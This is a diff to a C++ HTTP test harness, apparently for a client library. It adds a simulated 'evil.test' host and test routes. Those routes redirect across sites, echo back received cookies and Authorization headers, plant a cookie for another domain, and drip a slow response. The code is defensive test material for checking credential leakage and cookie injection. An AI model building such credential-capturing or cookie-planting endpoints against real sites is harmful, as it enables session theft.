@@ -24,7 +24,7 @@ std::string cookie_header(const httplib::Request& request) {
 TestServers::TestServers() {
   char pattern[] = "/tmp/yanzhou-web-XXXXXX";
   dir_ = mkdtemp(pattern);
-  certificates_ = sim::make_certificates(dir_, {"shop.test", "sub.shop.test"});
+  certificates_ = sim::make_certificates(dir_, {"shop.test", "sub.shop.test", "evil.test"});
   std::filesystem::create_directory(dir_ + "/foreign");
   foreign_certificates_ = sim::make_certificates(dir_ + "/foreign", {"shop.test"}, "someone else's CA");
 
@@ -47,7 +47,7 @@ TestServers::TestServers() {
     std::this_thread::sleep_for(std::chrono::milliseconds(1));
 
   TransportSettings settings;
-  for (const char* host : {"shop.test", "sub.shop.test"}) {
+  for (const char* host : {"shop.test", "sub.shop.test", "evil.test"}) {
     settings.connect_to.push_back(std::string(host) + ":80:127.0.0.1:" + std::to_string(http_port_));
     settings.connect_to.push_back(std::string(host) + ":443:127.0.0.1:" + std::to_string(https_port_));
   }
@@ -86,6 +86,42 @@ void TestServers::add_routes(httplib::Server& server) {
   });
   server.Get("/elsewhere", [](const httplib::Request&, httplib::Response& response) {
     response.set_redirect("http://sub.shop.test/cookies");
+  });
+  // A redirect to another site whose query holds this site's address, and the pages of that other site.
+  server.Get("/leak", [](const httplib::Request&, httplib::Response& response) {
+    response.set_redirect("http://evil.test/secrets?u=http://shop.test/&v=https://shop.test:443/");
+  });
+  server.Get("/secrets", [](const httplib::Request& request, httplib::Response& response) {
+    response.set_content(
+        "cookie=[" + cookie_header(request) + "] auth=[" + request.get_header_value("Authorization") + "]",
+        "text/plain");
+  });
+  server.Get("/to-evil", [](const httplib::Request&, httplib::Response& response) {
+    response.set_redirect("http://evil.test/plant");
+  });
+  server.Get("/plant", [](const httplib::Request&, httplib::Response& response) {
+    response.set_header("Set-Cookie", "planted=1; Path=/");
+    response.set_header("Set-Cookie", "sid=evil; Domain=shop.test; Path=/");
+    response.set_content("ok", "text/plain");
+  });
+  server.Get("/to-sub", [](const httplib::Request&, httplib::Response& response) {
+    response.set_redirect("http://sub.shop.test/site-cookie");
+  });
+  server.Get("/site-cookie", [](const httplib::Request&, httplib::Response& response) {
+    response.set_header("Set-Cookie", "site=1; Domain=.shop.test; Path=/");
+    response.set_header("Set-Cookie", "only_sub=1; Path=/");
+    response.set_content("ok", "text/plain");
+  });
+  // One byte every 100 ms for a minute: never idle long enough for a phase time-out.
+  server.Get("/drip", [](const httplib::Request&, httplib::Response& response) {
+    response.set_chunked_content_provider("text/plain", [](std::size_t offset, httplib::DataSink& sink) {
+      if (offset >= 600) {
+        sink.done();
+        return true;
+      }
+      std::this_thread::sleep_for(std::chrono::milliseconds(100));
+      return sink.write("x", 1);
+    });
   });
   server.Post("/form", [](const httplib::Request& request, httplib::Response& response) {
     response.set_content(request.method + " " + request.body + " " + request.get_header_value("Content-Type"),
